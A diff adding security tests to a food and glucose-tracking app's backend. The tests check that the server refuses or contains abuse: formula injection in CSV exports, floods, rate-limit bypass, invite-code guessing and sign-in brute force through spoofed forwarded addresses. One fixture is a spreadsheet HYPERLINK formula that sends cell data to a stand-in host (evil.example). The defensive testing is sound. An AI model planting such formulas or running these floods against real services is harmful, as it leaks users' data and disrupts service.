@@ -13,7 +13,19 @@ import Database from 'better-sqlite3';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { WebSocket } from 'ws';
 import { MAX_EVENT_BYTES, MAX_KEPT_BYTES } from '../src/platform/cloud/engine/analytics';
-import { MAX_LISTENS_PER_CONNECTION } from '../src/platform/cloud/engine/engine';
+import {
+  LINK_RESOLVE_MS,
+  LINK_RESOLVES_PER_CLIENT,
+  MAX_LISTENS_PER_CONNECTION,
+} from '../src/platform/cloud/engine/engine';
+import { copyFileSync, mkdirSync } from 'node:fs';
+import Papa from 'papaparse';
+import { careLinkTime } from '../functions/careLink/careLink';
+import { CARELINK_CALLS, UPLOAD_BYTES } from '../functions';
+import { MAX_REQUESTS_RECEIVED, MAX_REQUESTS_SENT } from '../functions/connections/connections';
+import { EXPORTS_PER_HOUR } from '../functions/exports/exportFunctions';
+import { SUPPORT_MAILS_PER_DAY } from '../functions/supportMail/supportMail';
+import type { ServerOptions } from './server';
 import { ACCOUNT_RULE, CLIENT_RULE } from '../src/platform/cloud/engine/signInThrottle';
 import {
   MAX_USER_FOOD_BYTES,
@@ -60,6 +72,7 @@ const anonymous = async () => {
 };
 
 const codeOf = (r: { ok: boolean; error?: { code: string } }) => (r.ok ? 'ok' : r.error!.code);
+const resultOf = (r: { ok: boolean; result?: unknown }) => (r.ok ? r.result : undefined);
 
 beforeEach(async () => {
   test = await startTestServer();
@@ -641,8 +654,35 @@ describe('attacks on the food service and the sign-in, and what another user the
     other: { c: RawClient; uid: string; token: string };
   }
   const BREAD = '1001';
+  let shortLink = '';
   const fixture = JSON.parse(readFileSync(FOOD_FIXTURE, 'utf8')) as FoodServiceData;
   const BUILT_IN_BREAD = `GROVELLA_ID:${JSON.stringify(fixture.en[BREAD].details)}`;
+
+  const fn = (c: RawClient, name: string, data: unknown) => c.request({ op: 'functions.call', name, data });
+  const fnCode = async (c: RawClient, name: string, data: unknown) => codeOf(await fn(c, name, data));
+  const fnData = async (c: RawClient, name: string, data: unknown) => {
+    const r = await fn(c, name, data);
+    if (!r.ok) throw new Error(`${name}: ${r.error.code} ${r.error.message}`);
+    return (r.result as { data: unknown }).data;
+  };
+  const dbSet = (c: RawClient, path: string, value: unknown) => c.request({ op: 'db.set', path, value });
+  /** `reader` may read (and with `write`, change) the owner's events. */
+  const connectPair = async (owner: Users['other'], reader: Users['attacker'], write = false) => {
+    expect(await fnCode(reader.c, 'requestConnection', { uidOther: owner.uid })).toBe('ok');
+    expect(await fnCode(owner.c, 'acceptConnection', { uidOther: reader.uid })).toBe('ok');
+    for (const right of write ? ['eventRead', 'eventWrite'] : ['eventRead'])
+      expect(codeOf(await dbSet(owner.c, `connections/${owner.uid}/${reader.uid}/${right}`, true))).toBe(
+        'ok',
+      );
+  };
+  const nowS = () => Math.floor(clock / 1000);
+  const reading = (sn: string, t: number) => ({ sn, value: 5.5, timestamp: t, storedTs: t });
+  /** Prints a latency beside a flood, and holds it to a generous bound. */
+  const latency = (what: string, ms: number, bound: number) => {
+    console.log(`${what}: another client waited up to ${Math.round(ms)} ms`);
+    return ms < bound ? 'within bound' : `${Math.round(ms)} ms`;
+  };
+  const PLANTED = '=HYPERLINK("http://evil.example/?"&A1,"x")';
 
   const attacks: Array<{
     attack: string;
@@ -650,7 +690,500 @@ describe('attacks on the food service and the sign-in, and what another user the
     refusal: string;
     seen?: (u: Users) => Promise<unknown>;
     expected?: unknown;
+    options?: Partial<ServerOptions>;
   }> = [
+    {
+      attack: 'a recipe saved with its own m of 2100-01-01',
+      run: async ({ attacker }) =>
+        codeOf(
+          await attacker.c.request(
+            set('food_db/farRecipe', food(attacker.uid, { recipe: [], m: Date.UTC(2100, 0, 1) })),
+          ),
+        ),
+      refusal: 'ok',
+      seen: async ({ other }) => {
+        const changes = async (m: number) =>
+          (await foodAsk('/GET_FOOD_DB_from_M', { foodDatabaseLanguage: 'en', m }, other.token)).body
+            .food_db_update as FoodRecord[];
+        const held = (await changes(0)).find((r) => r.id === 'farRecipe')?.m;
+        clock += 60_000;
+        await other.c.request(set('food_db/laterFood', food(other.uid)));
+        // A client that held the bad time from before gets the whole list, which mends it.
+        const stuck = await changes(Date.UTC(2100, 0, 1));
+        return {
+          held,
+          later: (await changes(held ?? 0)).map((r) => r.id),
+          stuck: stuck.some((r) => r.id === 'laterFood'),
+        };
+      },
+      expected: { held: CLOCK, later: ['laterFood'], stuck: true },
+    },
+    {
+      attack: 'an event typed as a formula, planted by a connection with write rights',
+      run: async ({ attacker, other }) => {
+        await connectPair(other, attacker, true);
+        const event = { type: PLANTED, timestamp: nowS() - 3600, value: 5 };
+        return codeOf(await dbSet(attacker.c, `events/${other.uid}/planted`, event));
+      },
+      refusal: 'ok',
+      seen: async ({ other }) => {
+        const range = {
+          date: new Date(clock - 86_400_000).toISOString(),
+          endData: new Date(clock).toISOString(),
+        };
+        const csv = (await fnData(other.c, 'exportToCsv', { ...range, type: 'csv' })) as { base64: string };
+        const rows = Papa.parse<string[]>(Buffer.from(csv.base64, 'base64').toString('utf8')).data;
+        return rows[1][1];
+      },
+      expected: `'${PLANTED}`,
+    },
+    {
+      attack: 'deleteAccount after food reports, a like, an invite link, a meter and a CareLink name',
+      run: async ({ attacker, other }) => {
+        expect(
+          codeOf(await other.c.request(set('food_db/sharedRecipe', food(other.uid, { recipe: [] })))),
+        ).toBe('ok');
+        expect(await fnCode(attacker.c, 'addFoodComment', { foodId: BREAD, commentText: 'wrong' })).toBe(
+          'ok',
+        );
+        expect(await fnData(attacker.c, 'likeToggleFood', { id: 'sharedRecipe', liked: false })).toEqual({
+          likes: 1,
+        });
+        const built = await attacker.c.request({
+          op: 'links.build',
+          params: { link: `${test.server.url}/invite/?invitedby=${attacker.uid}` },
+          type: 'SHORT',
+        });
+        shortLink = (resultOf(built) as { shortLink: string }).shortLink;
+        expect(
+          await fnCode(attacker.c, 'postMeryGlucoseObservation', reading('SNATTACKER000001', nowS())),
+        ).toBe('ok');
+        expect(await fnCode(attacker.c, 'careLinkService', { op: 'link', username: 'gone_name' })).toBe('ok');
+        return fnCode(attacker.c, 'deleteAccount', {});
+      },
+      refusal: 'ok',
+      seen: async ({ attacker, other }) => {
+        const engine = test.server.engine;
+        const docs = (collection: string) =>
+          engine.admin.firestore
+            .query({ collection, filters: [], orderBy: [] })
+            .filter((d) => d.id.includes(attacker.uid)).length;
+        return {
+          reports: docs('food_comments'),
+          likes: docs('food_likes'),
+          recipeLikes: engine.admin.firestore.get('food_db/sharedRecipe')?.data.likes,
+          link: engine.links.resolve(shortLink).link,
+          meter: engine.admin.database.get('meterCloud/SNATTACKER000001'),
+          nameFree: await fnCode(other.c, 'careLinkService', { op: 'link', username: 'gone_name' }),
+          serialFree: await fnCode(
+            other.c,
+            'postMeryGlucoseObservation',
+            reading('SNATTACKER000001', nowS()),
+          ),
+        };
+      },
+      expected: {
+        reports: 0,
+        likes: 0,
+        recipeLikes: 0,
+        link: null,
+        meter: null,
+        nameFree: 'ok',
+        serialFree: 'ok',
+      },
+    },
+    {
+      attack: 'auth.delete after events and a profile picture',
+      run: async ({ attacker }) => {
+        await dbSet(attacker.c, `events/${attacker.uid}/e1`, { type: 'glucose', value: 5, timestamp: 1 });
+        await attacker.c.request({
+          op: 'storage.put',
+          path: `profile/${attacker.uid}/me.png`,
+          data: Buffer.from([1, 2, 3]).toString('base64'),
+          contentType: 'image/png',
+        });
+        return codeOf(await attacker.c.request({ op: 'auth.delete' }));
+      },
+      refusal: 'ok',
+      seen: async ({ attacker }) => ({
+        events: test.server.engine.admin.database.get(`events/${attacker.uid}`),
+        files: test.server.engine.backend.files.list(`profile/${attacker.uid}/`),
+      }),
+      expected: { events: null, files: [] },
+    },
+    {
+      attack: 'meter-cloud posts with timestamp, devtime or storedTs of 1e20',
+      run: async ({ attacker }) => {
+        const outcomes: string[] = [];
+        for (const field of ['timestamp', 'devtime', 'storedTs']) {
+          const r = await fn(attacker.c, 'postMeryGlucoseObservation', {
+            ...reading('SNATTACKER000001', nowS()),
+            [field]: 1e20,
+          });
+          outcomes.push(`${codeOf(r)} naming ${field}: ${!r.ok && r.error.message.includes(field)}`);
+        }
+        return outcomes.join(', ');
+      },
+      refusal:
+        'invalid-argument naming timestamp: true, invalid-argument naming devtime: true, invalid-argument naming storedTs: true',
+      seen: async () => test.server.engine.admin.database.get('meterCloud/SNATTACKER000001'),
+      expected: null,
+    },
+    {
+      attack: '100 meter-cloud posts to a serial that holds 2,000 readings',
+      run: async ({ attacker }) => {
+        const posts = async (sn: string, from: number) => {
+          const start = performance.now();
+          for (let i = 0; i < 100; i++)
+            expect(await fnCode(attacker.c, 'postMeryGlucoseObservation', reading(sn, from + i * 60))).toBe(
+              'ok',
+            );
+          return performance.now() - start;
+        };
+        const empty = await posts('SNATTACKER000001', nowS() - 86_400);
+        const held = Array.from({ length: 2000 }, (_, i) => ({
+          glucose: 100,
+          date: '2024-01-01 00:00:30',
+          correctedDateUtc: new Date((nowS() - 10 * 86_400 + i * 60) * 1000).toISOString().slice(0, 19),
+        }));
+        expect(
+          await fnCode(attacker.c, 'postMeryGlucoseObservation', reading('SNATTACKER000002', nowS())),
+        ).toBe('ok');
+        test.server.controls.seedMeterCloud('SNATTACKER000002', held);
+        const writes = vi.spyOn(test.server.engine.admin.database, 'update');
+        const timed = posts('SNATTACKER000002', nowS() - 86_400);
+        const longest = await longestRead(timed);
+        const full = await timed;
+        const written = writes.mock.calls.filter(([path]) => path.startsWith('meterCloud/'));
+        const widest = Math.max(...written.map(([, values]) => Object.keys(values).length));
+        console.log(
+          `100 meter posts: ${Math.round(empty)} ms to an empty serial, ${Math.round(full)} ms after 2,000`,
+        );
+        return `each post wrote ${widest} reading, ${full < 5 * empty + 500 ? 'within' : 'past'} the bound; ${latency('meter posts', longest, 2000)}`;
+      },
+      refusal: 'each post wrote 1 reading, within the bound; within bound',
+      seen: async ({ attacker }) =>
+        (
+          (await fnData(attacker.c, 'getMeryObservationSimple', {
+            sn: 'SNATTACKER000002',
+            from: 0,
+            to: nowS() + 86_400,
+          })) as unknown[]
+        ).length,
+      expected: 2101,
+    },
+    {
+      attack: "one account's CareLink calls past its limit",
+      run: async ({ attacker, other }) => {
+        expect(await fnCode(other.c, 'careLinkService', { op: 'link', username: 'other_cl' })).toBe('ok');
+        expect(await fnCode(attacker.c, 'careLinkService', { op: 'link', username: 'attacker_cl' })).toBe(
+          'ok',
+        );
+        let code = 'ok';
+        for (let i = 0; i < CARELINK_CALLS.limit && code === 'ok'; i++)
+          code = await fnCode(attacker.c, 'careLinkService', { op: 'status', username: 'attacker_cl' });
+        return code;
+      },
+      refusal: 'resource-exhausted',
+      seen: async ({ other }) => fnCode(other.c, 'careLinkService', { op: 'status', username: 'other_cl' }),
+      expected: 'ok',
+    },
+    {
+      attack: "a fresh account saving another user's connected CareLink name",
+      run: async ({ attacker, other }) => {
+        test.server.controls.seedCareLink({
+          connections: [
+            { patientUsername: 'anna_k', carePartnerUsername: 'p', connectionStatus: 'CONNECTED' },
+          ],
+          readings: [{ patientUsername: 'anna_k', datetime: careLinkTime(clock - 3_600_000), sg: 120 }],
+        });
+        expect(await fnCode(other.c, 'careLinkService', { op: 'link', username: 'Anna_K' })).toBe('ok');
+        return fnCode(attacker.c, 'careLinkService', { op: 'link', username: 'anna_k' });
+      },
+      refusal: 'permission-denied',
+      seen: async ({ attacker, other }) => ({
+        attacker: await fnCode(attacker.c, 'careLinkService', { op: 'readings', username: 'anna_k' }),
+        other: (
+          (await fnData(other.c, 'careLinkService', { op: 'readings', username: 'anna_k' })) as unknown[]
+        ).length,
+      }),
+      expected: { attacker: 'permission-denied', other: 1 },
+    },
+    {
+      attack: "a stranger reading and adding to another user's meter serial",
+      run: async ({ attacker, other }) => {
+        expect(await fnCode(other.c, 'postMeryGlucoseObservation', reading('SNOTHER000000001', nowS()))).toBe(
+          'ok',
+        );
+        const read = await fnCode(attacker.c, 'getMeryObservationSimple', {
+          sn: 'SNOTHER000000001',
+          from: 0,
+          to: nowS() + 60,
+        });
+        const post = await fnCode(
+          attacker.c,
+          'postMeryGlucoseObservation',
+          reading('SNOTHER000000001', nowS() - 60),
+        );
+        return `${read}, ${post}`;
+      },
+      refusal: 'permission-denied, permission-denied',
+      seen: async ({ other }) =>
+        (
+          (await fnData(other.c, 'getMeryObservationSimple', {
+            sn: 'SNOTHER000000001',
+            from: 0,
+            to: nowS() + 60,
+          })) as unknown[]
+        ).length,
+      expected: 1,
+    },
+    {
+      attack: "a viewer reading the owner's whole account record",
+      run: async ({ attacker, other }) => {
+        await connectPair(other, attacker);
+        await dbSet(other.c, `users/${other.uid}`, {
+          profile: { givenName: 'Olga' },
+          settings: { preferredUnits: 'MG_DL' },
+          privilege: { hcp: { practitionerId: 'P-123', status: null } },
+          usage: { lastLogin: 1 },
+        });
+        return codeOf(await attacker.c.request({ op: 'db.get', path: `users/${other.uid}` }));
+      },
+      refusal: 'permission-denied',
+      seen: async ({ attacker, other }) => {
+        const get = (section: string) =>
+          attacker.c.request({ op: 'db.get', path: `users/${other.uid}/${section}` });
+        return {
+          privilege: codeOf(await get('privilege')),
+          usage: codeOf(await get('usage')),
+          profile: resultOf(await get('profile')),
+          settings: resultOf(await get('settings')),
+        };
+      },
+      expected: {
+        privilege: 'permission-denied',
+        usage: 'permission-denied',
+        profile: { value: { givenName: 'Olga' } },
+        settings: { value: { preferredUnits: 'MG_DL' } },
+      },
+    },
+    {
+      attack: 'guessing five-character invite codes over the socket and over HTTP',
+      run: async ({ attacker, other }) => {
+        const built = await other.c.request({
+          op: 'links.build',
+          params: { link: `${test.server.url}/invite/?invitedby=${other.uid}` },
+          type: 'SHORT',
+        });
+        shortLink = (resultOf(built) as { shortLink: string }).shortLink;
+        const timed = async (url: string) => {
+          const start = performance.now();
+          await attacker.c.request({ op: 'links.resolve', url });
+          return performance.now() - start;
+        };
+        const right: number[] = [];
+        const wrong: number[] = [];
+        for (let i = 0; i < 5; i++) {
+          right.push(await timed(shortLink));
+          wrong.push(await timed(`/invite/zz${i}zz`));
+        }
+        const mean = (l: number[]) => l.reduce((a, b) => a + b, 0) / l.length;
+        console.log(
+          `invite resolution: right codes ${mean(right).toFixed(1)} ms, wrong ${mean(wrong).toFixed(1)} ms`,
+        );
+        expect(Math.min(...right, ...wrong)).toBeGreaterThanOrEqual(LINK_RESOLVE_MS - 2);
+        let code = 'ok';
+        for (let i = 0; i < 40 && code === 'ok'; i++)
+          code = codeOf(await attacker.c.request({ op: 'links.resolve', url: `/invite/q${i}qqq` }));
+        let status = 404;
+        for (let i = 0; i <= LINK_RESOLVES_PER_CLIENT.limit && status === 404; i++)
+          status = (await fetch(`${test.server.url}/invite/h${i}hhh`, { redirect: 'manual' })).status;
+        return `${code}, then ${status}`;
+      },
+      refusal: 'resource-exhausted, then 429',
+      seen: async () => {
+        const elsewhere = await connectRaw(test.server, '127.0.0.9');
+        raws.push(elsewhere);
+        return resultOf(await elsewhere.request({ op: 'links.resolve', url: shortLink }));
+      },
+      expected: { link: expect.stringContaining('invitedby=') },
+    },
+    {
+      attack: `${MAX_REQUESTS_RECEIVED + 5} accounts asking one user to connect, and one account asking ${MAX_REQUESTS_SENT + 1}`,
+      run: async ({ attacker, other }) => {
+        const codes: string[] = [];
+        for (let i = 0; i < MAX_REQUESTS_RECEIVED + 5; i++) {
+          const asker = await anonymous();
+          codes.push(await fnCode(asker.c, 'requestConnection', { uidOther: other.uid }));
+          asker.c.close();
+        }
+        let sent = 'ok';
+        for (let i = 0; i <= MAX_REQUESTS_SENT && sent === 'ok'; i++) {
+          const asked = await anonymous();
+          sent = await fnCode(attacker.c, 'requestConnection', { uidOther: asked.uid });
+          asked.c.close();
+        }
+        return `${codes.filter((c) => c === 'ok').length} asked, then ${codes[codes.length - 1]}; sender: ${sent}`;
+      },
+      refusal: `${MAX_REQUESTS_RECEIVED} asked, then resource-exhausted; sender: resource-exhausted`,
+      seen: async ({ other }) =>
+        Object.keys(test.server.engine.admin.database.get(`connections/${other.uid}`) as object).length,
+      expected: MAX_REQUESTS_RECEIVED,
+    },
+    {
+      attack: 'a flood of support mails from one account',
+      run: async ({ attacker }) => {
+        let code = 'ok';
+        for (let i = 0; i <= SUPPORT_MAILS_PER_DAY.limit && code === 'ok'; i++)
+          code = await fnCode(attacker.c, 'sendSupportEmail', { subject: `s${i}`, text: 'x'.repeat(10_000) });
+        return code;
+      },
+      refusal: 'resource-exhausted',
+      seen: async ({ other }) => ({
+        kept: test.server.engine.outbox().length,
+        other: await fnCode(other.c, 'sendSupportEmail', { subject: 'help', text: 'please' }),
+      }),
+      expected: { kept: SUPPORT_MAILS_PER_DAY.limit, other: 'ok' },
+    },
+    {
+      attack: 'a flood of 4 MiB profile pictures from one account',
+      run: async ({ attacker }) => {
+        const data = Buffer.alloc(4 * 1024 * 1024, 7).toString('base64');
+        const flood = (async () => {
+          let code = 'ok';
+          for (let i = 0; i <= UPLOAD_BYTES.limit / (4 * 1024 * 1024) && code === 'ok'; i++)
+            code = codeOf(
+              await attacker.c.request({
+                op: 'storage.put',
+                path: `profile/${attacker.uid}/p${i}.png`,
+                data,
+                contentType: 'image/png',
+              }),
+            );
+          return code;
+        })();
+        const longest = await longestRead(flood);
+        return `${await flood}; ${latency('picture flood', longest, 3000)}`;
+      },
+      refusal: 'resource-exhausted; within bound',
+      seen: async ({ other }) =>
+        codeOf(
+          await other.c.request({
+            op: 'storage.put',
+            path: `profile/${other.uid}/me.png`,
+            data: Buffer.from([1, 2]).toString('base64'),
+            contentType: 'image/png',
+          }),
+        ),
+      expected: 'ok',
+    },
+    {
+      attack: '2,000 recalculation requests from one account',
+      run: async ({ attacker }) => {
+        const ids: number[] = [];
+        const flood = (async () => {
+          for (let batch = 0; batch < 20; batch++) {
+            ids.push(
+              ...attacker.c.sendWrites(
+                Array.from({ length: 100 }, (_, i) => ({
+                  op: 'db.set',
+                  path: `requests/${attacker.uid}/r${batch}_${i}`,
+                  value: { type: 'live', task: 'ONLY_REFRESH', timestamp: clock },
+                })),
+              ),
+            );
+            await eventually(() => ids.every((id) => attacker.c.responses.has(id)), 30_000, 'the answers');
+          }
+        })();
+        const longest = await longestRead(flood);
+        return `answered; ${latency('request flood', longest, 2000)}`;
+      },
+      refusal: 'answered; within bound',
+      seen: async ({ attacker }) => {
+        await eventually(() => test.server.engine.admin.database.get(`requests/${attacker.uid}`) === null);
+        return test.server.engine.admin.database.get(`requests/${attacker.uid}`);
+      },
+      expected: null,
+    },
+    {
+      attack: 'exports of a log of 20,000 events, then more exports than an hour allows',
+      run: async ({ attacker }) => {
+        mkdirSync(join(test.dir, 'web', 'fonts'), { recursive: true });
+        for (const f of ['DejaVuSansCondensed.ttf', 'DejaVuSansCondensed-Bold.ttf'])
+          copyFileSync(join('public', 'fonts', f), join(test.dir, 'web', 'fonts', f));
+        const start = nowS() - 20_000 * 300;
+        test.server.engine.admin.database.set(
+          `events/${attacker.uid}`,
+          Object.fromEntries(
+            Array.from({ length: 20_000 }, (_, i) => [
+              `e${i}`,
+              { type: 'glucose', value: 5 + (i % 7), timestamp: start + i * 300 },
+            ]),
+          ),
+        );
+        const range = {
+          date: new Date((start - 60) * 1000).toISOString(),
+          endData: new Date(clock).toISOString(),
+        };
+        const both = Promise.all([
+          fnData(attacker.c, 'createExport', range),
+          fnData(attacker.c, 'exportToCsv', { ...range, type: 'xlsx' }),
+        ]);
+        const longest = await longestRead(both);
+        await both;
+        let code = 'ok';
+        for (let i = 0; i < EXPORTS_PER_HOUR.limit && code === 'ok'; i++)
+          code = await fnCode(attacker.c, 'exportToCsv', {
+            date: range.date,
+            endData: new Date((start + 600) * 1000).toISOString(),
+          });
+        return `${latency('a 20,000-event export', longest, 3000)}; ${code}`;
+      },
+      refusal: 'within bound; resource-exhausted',
+    },
+    {
+      attack: '22 failed sign-ins to different accounts from one address, then the right password',
+      run: async () => {
+        const device = await raw();
+        expect(
+          codeOf(
+            await device.request({ op: 'auth.signUp', email: 'victim@example.com', password: 'victim-pw-1' }),
+          ),
+        ).toBe('ok');
+        expect(device.cookie).toMatch(/^velqora_device=/);
+        await device.request({ op: 'auth.signOut' });
+        const guesser = await raw();
+        for (let i = 0; i < CLIENT_RULE.free + 2; i++) await signIn(guesser, `nobody-${i}@example.com`, 'x1');
+        const known = await connectRaw(test.server, undefined, { cookie: device.cookie! });
+        raws.push(known);
+        const stranger = await raw();
+        return `known device: ${await signIn(known, 'victim@example.com', 'victim-pw-1')}, unknown device: ${await signIn(stranger, 'victim@example.com', 'victim-pw-1')}`;
+      },
+      refusal: 'known device: ok, unknown device: auth/too-many-requests',
+    },
+    {
+      attack: '22 failed sign-ins through the trusted proxy from one forwarded address',
+      options: { trustedProxy: '127.0.0.1' },
+      run: async () => {
+        const from = async (address: string) => {
+          const c = await connectRaw(test.server, undefined, {
+            'x-forwarded-for': `198.51.100.1, ${address}`,
+          });
+          raws.push(c);
+          return c;
+        };
+        const device = await from('203.0.113.8');
+        await device.request({ op: 'auth.signUp', email: 'victim@example.com', password: 'victim-pw-1' });
+        await device.request({ op: 'auth.signOut' });
+        const guesser = await from('203.0.113.7');
+        for (let i = 0; i < CLIENT_RULE.free + 2; i++) await signIn(guesser, `nobody-${i}@example.com`, 'x1');
+        const elsewhere = await from('203.0.113.9');
+        const again = await from('203.0.113.7');
+        return `another address: ${await signIn(elsewhere, 'victim@example.com', 'victim-pw-1')}, the guesser's: ${await signIn(again, 'victim@example.com', 'victim-pw-1')}`;
+      },
+      refusal: "another address: ok, the guesser's: auth/too-many-requests",
+    },
     {
       attack: 'a food written at the id of a built-in food',
       run: async ({ attacker }) =>
@@ -777,10 +1310,10 @@ describe('attacks on the food service and the sign-in, and what another user the
 
   it.each(attacks)(
     '$attack: $refusal',
-    async ({ run, refusal, seen, expected }) => {
+    async ({ run, refusal, seen, expected, options }) => {
       clock = CLOCK;
       await test.close();
-      test = await startTestServer({ now: () => clock });
+      test = await startTestServer({ now: () => clock, ...options });
       const attacker = await anonymous();
       const o = await anonymous();
       const users: Users = { attacker, other: { ...o, token: await tokenOf(o.c) } };
@@ -843,6 +1376,8 @@ describe("the food service's index of user foods", () => {
   it('serves a food as soon as it is written, and again after each kind of restart', async () => {
     const { c, uid } = await anonymous();
     const token = ((await c.request({ op: 'auth.token' })) as { result: { token: string } }).result.token;
+    // The server stamps the write's time as its m, whatever the client sent.
+    const since = Date.now() - 1000;
     const data = {
       uid,
       m: 1_900_000_000_000,
@@ -856,7 +1391,7 @@ describe("the food service's index of user foods", () => {
     // A new connection each time: the one kept from before a restart is gone.
     const changes = () =>
       new Promise<Array<{ id: string; localisations: string[] }>>((resolve, reject) => {
-        const body = JSON.stringify({ foodDatabaseLanguage: 'en', m: 1_800_000_000_000 });
+        const body = JSON.stringify({ foodDatabaseLanguage: 'en', m: since });
         const req = httpRequest(
           `${test.server.url}/GET_FOOD_DB_from_M`,
           {
